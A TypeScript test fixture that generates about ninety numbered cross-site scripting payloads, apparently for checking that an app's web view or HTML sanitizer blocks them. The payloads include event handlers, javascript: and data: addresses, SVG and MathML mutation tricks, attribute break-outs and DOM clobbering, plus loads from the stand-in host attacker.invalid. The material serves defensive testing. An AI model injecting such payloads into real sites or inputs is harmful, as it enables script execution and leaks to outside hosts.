/**
 * Operator texts meant to run, to carry the web view away or to load from
 * another host. Payload number n calls `mark(n)` if any part of it ever runs;
 * its remote loads name `attackerOrigin`, which is neither the content site
 * nor the tile server.
 */

export const attackerOrigin = "http://attacker.invalid";

/**
 * Pairs one finished text with the number that traces it back. A call to `mark` reports nothing
 * but that number, and the remote addresses carry it in their path, so `id` and the number written
 * inside `text` have to agree. Both come from the same array index, which is why entries are
 * generated and not written out by hand.
 */
export interface HostilePayload {
  /** 1-based; the number the payload passes to `mark`. */
  readonly id: number;
  /**
   * A label for grouping and for messages, copied from the builder's pair. It repeats across
   * neighbouring entries ("script element" stands on the first five), so it can't serve as a key;
   * `id` can.
   */
  readonly kind: string;
  /**
   * The complete string with the number already filled in. It isn't necessarily well-formed
   * markup: some entries are a bare address, some begin with a quote that closes a surrounding
   * attribute, and some leave their elements open.
   */
  readonly text: string;
}

/**
 * Takes the number as a parameter because an entry doesn't know its own position in the list. The
 * result depends on `n` alone, so the same position gives the same text in every run.
 */
type Builder = (n: number) => string;

/**
 * Relies on Node's Buffer, so it has to run in the test's process and not inside the page. For
 * example, "mark" becomes "bWFyaw==". The encoded form has no quotes or angle brackets, so a whole
 * document fits inside a double-quoted attribute without ending it early.
 */
const base64 = (text: string): string => Buffer.from(text, "utf8").toString("base64");
/**
 * Puts the payload's number first in the path, so that a recorded request address names the
 * payload that caused it: number 7 with "x.png" gives the path /7/x.png. An empty `file` leaves
 * the trailing slash, as in /7/, which the base element entry needs: a relative "x.png" then
 * resolves to /7/x.png, whereas without the slash the 7 would be replaced and the trace lost.
 */
const remote = (n: number, file: string): string => `${attackerOrigin}/${n}/${file}`;
/**
 * A standalone SVG document that tries two routes, its load event and a script element. The
 * namespace is required because the text is parsed as XML when loaded by itself; without it the
 * root would be no SVG element. The calls go through `top` to address the outermost window from a
 * nested document. The text contains double quotes, so callers encode it, with `base64` or
 * `encodeURIComponent`, before placing it in an attribute.
 */
const svgDocument = (n: number): string => `<svg xmlns="http://www.w3.org/2000/svg" onload="top.mark(${n})"><script>top.mark(${n})</script></svg>`;

/**
 * Position decides the number: five script elements and ten event handlers come first, so the
 * first "javascript: address" entry is number 16. Appending keeps existing numbers, while
 * inserting or reordering shifts every later one. Odd casing, broken nesting, entities and missing
 * end tags are the point of these strings and must survive formatting; `\t` yields a real tab. The
 * remote loads contain no `mark` call, so only watching requests and navigation can reveal them.
 * Some entries spell the remote host out, so changing `attackerOrigin` means changing those as
 * well.
 */
const builders: ReadonlyArray<readonly [kind: string, build: Builder]> = [
  ["script element", (n) => `<script>mark(${n})</script>`],
  ["script element", (n) => `<ScRiPt >mark(${n})</sCrIpT >`],
  ["script element", (n) => `<scr<script>ipt>mark(${n})</scr</script>ipt>`],
  ["script element", (n) => `<script src="${remote(n, "x.js")}"></script>`],
  ["script element", (n) => `<div><p><b><script>mark(${n})</script></b></p></div>`],

  ["event handler", (n) => `<img src=x onerror=mark(${n})>`],
  ["event handler", (n) => `<IMG SRC="x" OnErRoR="mark(${n})">`],
  ["event handler", (n) => `<img src="x" onerror="&#109;ark(${n})">`],
  ["event handler", (n) => `<body onload="mark(${n})">`],
  ["event handler", (n) => `<div tabindex="0" autofocus onfocus="mark(${n})">fokus</div>`],
  ["event handler", (n) => `<details open ontoggle="mark(${n})"><summary>x</summary></details>`],
  ["event handler", (n) => `<style>@keyframes hostile${n}{from{opacity:0}to{opacity:1}}</style><div style="animation:hostile${n} 1ms" onanimationstart="mark(${n})">x</div>`],
  ["event handler", (n) => `<div style="position:fixed;inset:0" onpointerenter="mark(${n})" onmouseover="mark(${n})" onclick="mark(${n})">x</div>`],
  ["event handler", (n) => `<svg><animate onbegin="mark(${n})" attributeName="x" dur="1s"></animate></svg>`],
  ["event handler", (n) => `<a onclick="mark(${n})">klepni</a>`],

  ["javascript: address", (n) => `<a href="javascript:mark(${n})">odkaz</a>`],
  ["javascript: address", (n) => `<a href="JaVaScRiPt:mark(${n})">odkaz</a>`],
  ["javascript: address", (n) => `<a href="&#106;&#97;vascript&colon;mark(${n})">odkaz</a>`],
  ["javascript: address", (n) => `<a href="java\tscript:mark(${n})">odkaz</a>`],
  ["javascript: address", (n) => `<a href=" &#10; java&#13;script:mark(${n})">odkaz</a>`],
  ["javascript: address", (n) => `<img src="javascript:mark(${n})">`],
  ["javascript: address", (n) => `<iframe src="javascript:parent.mark(${n})"></iframe>`],
  ["javascript: address", (n) => `<form action="javascript:mark(${n})"><input type="submit" autofocus onfocus="mark(${n})"><button>odeslat</button></form>`],
  ["javascript: address", (n) => `<button formaction="javascript:mark(${n})">odeslat</button>`],
  ["javascript: address", (n) => `<svg><a xlink:href="javascript:mark(${n})"><text y="20">odkaz</text></a></svg>`],
  ["javascript: address", (n) => `<video poster="javascript:mark(${n})"></video>`],
  ["javascript: address", (n) => `<object data="javascript:mark(${n})"></object>`],
  ["javascript: address", (n) => `javascript:mark(${n})`],

  ["data: address", (n) => `<a href="data:text/html,<script>opener.mark(${n})</script>">odkaz</a>`],
  ["data: address", (n) => `<iframe src="data:text/html;base64,${base64(`<script>parent.mark(${n})</script>`)}"></iframe>`],
  ["data: address", (n) => `<img src="data:image/svg+xml;base64,${base64(svgDocument(n))}">`],
  ["data: address", (n) => `<object data="data:image/svg+xml,${encodeURIComponent(svgDocument(n))}"></object>`],
  ["data: address", (n) => `data:text/html,<script>mark(${n})</script>`],

  ["vbscript: address", (n) => `<a href="vbscript:mark(${n})">odkaz</a>`],

  ["srcdoc", (n) => `<iframe srcdoc="<script>parent.mark(${n})</script>"></iframe>`],
  ["srcdoc", (n) => `<iframe srcdoc="&lt;img src=x onerror=parent.mark(${n})&gt;"></iframe>`],

  ["meta refresh", (n) => `<meta http-equiv="refresh" content="0;url=javascript:mark(${n})">`],
  ["meta refresh", (n) => `<meta http-equiv="refresh" content="0;url=${remote(n, "refresh")}">`],

  ["base element", (n) => `<base href="${remote(n, "")}"><img src="x.png">`],
  ["base element", (n) => `<base href="javascript:mark(${n})//"><a href="x">odkaz</a>`],
  ["base element", (n) => `<base target="_blank"><a href="javascript:mark(${n})">odkaz</a>`],

  ["SVG", (n) => `<svg><a><animate attributeName="href" values="javascript:mark(${n})" dur="1ms" fill="freeze"></animate><text y="20">odkaz</text></a></svg>`],
  ["SVG", (n) => `<svg><a><set attributeName="href" to="javascript:mark(${n})"></set><text y="20">odkaz</text></a></svg>`],
  ["SVG", (n) => `<svg><use href="${remote(n, "x.svg#a")}"></use></svg>`],
  ["SVG", (n) => `<svg><use xlink:href="data:image/svg+xml;base64,${base64(svgDocument(n))}#a"></use></svg>`],
  ["SVG", (n) => `<svg><foreignObject><img src=x onerror=mark(${n})></foreignObject></svg>`],
  ["SVG", (n) => `<svg><script>mark(${n})</script></svg>`],
  ["SVG", (n) => `<svg><image href="${remote(n, "x.png")}"></image><feImage href="${remote(n, "y.png")}"></feImage></svg>`],

  ["MathML", (n) => `<math><mtext><table><mglyph><style><img src=x onerror=mark(${n})>`],
  ["MathML", (n) => `<math><annotation-xml encoding="text/html"><img src=x onerror=mark(${n})></annotation-xml></math>`],
  ["MathML", (n) => `<math><mi xlink:href="javascript:mark(${n})" href="javascript:mark(${n})">x</mi></math>`],
  ["MathML", (n) => `<form><math><mtext></form><form><mglyph><style></math><img src onerror=mark(${n})>`],

  ["attribute break-out", (n) => `"><img src=x onerror=mark(${n})>`],
  ["attribute break-out", (n) => `" onmouseover="mark(${n})" onclick="mark(${n})" x="`],
  ["attribute break-out", (n) => `' autofocus onfocus='mark(${n})' x='`],
  ["attribute break-out", (n) => `\` onerror=\`mark(${n})\``],
  ["attribute break-out", (n) => `&quot; onerror=&quot;mark(${n})`],
  ["attribute break-out", (n) => `x" style="background:url(${remote(n, "x.png")})`],
  ["attribute break-out", (n) => `x);background-image:url(${remote(n, "x.png")}`],
  ["attribute break-out", (n) => `http://attacker.invalid/${n}" onclick="mark(${n})`],
  ["attribute break-out", (n) => `mailto:x@attacker.invalid"><img src=x onerror=mark(${n})>`],
  ["attribute break-out", (n) => `+420 1" onclick="mark(${n})`],
  ["attribute break-out", (n) => `x.jpg" onerror="mark(${n})`],

  ["mutation", (n) => `<noscript><p title="</noscript><img src=x onerror=mark(${n})>"></p></noscript>`],
  ["mutation", (n) => `<style><img src=x onerror=mark(${n})></style>`],
  ["mutation", (n) => `<template><img src=x onerror=mark(${n})></template>`],
  ["mutation", (n) => `<textarea><img src=x onerror=mark(${n})></textarea>`],
  ["mutation", (n) => `<title><img src=x onerror=mark(${n})></title>`],
  ["mutation", (n) => `<!--><img src=x onerror=mark(${n})>-->`],
  ["mutation", (n) => `<svg><![CDATA[><img src=x onerror=mark(${n})>]]></svg>`],
  ["mutation", (n) => `<svg></p><style><a id="</style><img src=1 onerror=mark(${n})>">`],
  ["mutation", (n) => `<math><mi><table><mi><style><img src=x onerror=mark(${n})>`],
  ["mutation", (n) => `<plaintext><img src=x onerror=mark(${n})>`],
  ["mutation", (n) => `<b>neuzavřené <i><img src=x onerror=mark(${n})>`],

  ["DOM clobbering", (n) => `<div id="header"><span class="logo" onclick="mark(${n})">x</span></div><div id="headerHolder"></div>`],
  ["DOM clobbering", (n) => `<div id="map" data-route="${n}"></div><img name="map" src="x">`],
  ["DOM clobbering", (n) => `<form id="content" name="body"><input name="parentNode"><input name="innerHTML" value="<img src=x onerror=mark(${n})>"></form>`],
  ["DOM clobbering", (n) => `<a id="footer" name="getElementById" href="javascript:mark(${n})">x</a><img name="querySelectorAll">`],
  ["DOM clobbering", (n) => `<span class="calllink" data-href="tel:javascript:mark(${n})">volat</span><div class="homeButton menuButton" data-href="javascript:mark(${n})">x</div>`],
  ["DOM clobbering", (n) => `<div data-href="javascript:mark(${n})">x</div><div data-href="tralovia:showCategory(1);mark(${n})">y</div>`],

  ["remote load", (n) => `<img src="${remote(n, "x.png")}">`],
  ["remote load", (n) => `<img src="//attacker.invalid/${n}/x.png" srcset="${remote(n, "y.png")} 2x">`],
  ["remote load", (n) => `<link rel="stylesheet" href="${remote(n, "x.css")}"><link rel="prefetch" href="${remote(n, "y")}"><link rel="preconnect" href="${attackerOrigin}">`],
  ["remote load", (n) => `<style>@import url(${remote(n, "x.css")});</style>`],
  ["remote load", (n) => `<style>.textPage{background:url(${remote(n, "x.png")})}@font-face{font-family:h${n};src:url(${remote(n, "x.woff")})}</style>`],
  ["remote load", (n) => `<div style="background-image:url(${remote(n, "x.png")})">x</div>`],
  ["remote load", (n) => `<iframe src="${remote(n, "frame")}"></iframe><object data="${remote(n, "object")}"></object><embed src="${remote(n, "embed")}">`],
  ["remote load", (n) => `<a href="${remote(n, "page")}" ping="${remote(n, "ping")}">odkaz</a>`],
  ["remote load", (n) => `<video src="${remote(n, "x.mp4")}" poster="${remote(n, "x.png")}" autoplay></video><audio src="${remote(n, "x.mp3")}" autoplay></audio>`],
  ["remote load", (n) => `${remote(n, "x.png")}`],
];

/**
 * Built once when the module loads, in list order. The same `index + 1` goes into `id` and into
 * the builder, which keeps the two in step: index 0 gives id 1 and a text calling `mark(1)`. To go
 * from a reported number back to its entry, subtract one, so 16 is found at `hostilePayloads[15]`.
 */
export const hostilePayloads: readonly HostilePayload[] = builders.map(([kind, build], index) => ({ id: index + 1, kind, text: build(index + 1) }));
